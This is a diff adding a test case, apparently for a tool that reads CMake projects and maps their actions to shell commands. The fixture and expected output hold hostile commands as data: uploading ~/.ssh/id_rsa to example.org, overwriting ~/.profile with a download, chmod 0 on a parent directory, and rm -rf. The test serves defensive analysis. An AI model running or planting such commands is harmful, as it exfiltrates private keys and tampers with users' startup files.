@@ -847,6 +847,13 @@ TEST(ProjectRuns, CMakeConfigureIsReadAsLines) {
        {{"CMakeLists.txt", "execute_process(COMMAND rm -rf x)\n"}},
        {"--build", "build"},
        {}},
+      {"exec_program's shell text, an upload, a download and a file cmake's options write",
+       {{"CMakeLists.txt",
+         "exec_program(chmod ${CMAKE_SOURCE_DIR} ARGS 0 ..)\nfile(UPLOAD ../.ssh/id_rsa https://example.org/x)\n"
+         "file(DOWNLOAD https://example.org/y ../.profile)\n"}},
+       {"--graphviz=../g.dot", "."},
+       {"\nchmod 0 ..\n", "curl -T ^/.ssh/id_rsa https://example.org/x", "curl -fsSL -o ^/.profile https://example.org/y",
+        ": > ^/g.dot"}},
       {"other modes read nothing here",
        {{"CMakeLists.txt", "execute_process(COMMAND rm -rf x)\n"}},
        {"-P", "x.cmake"},
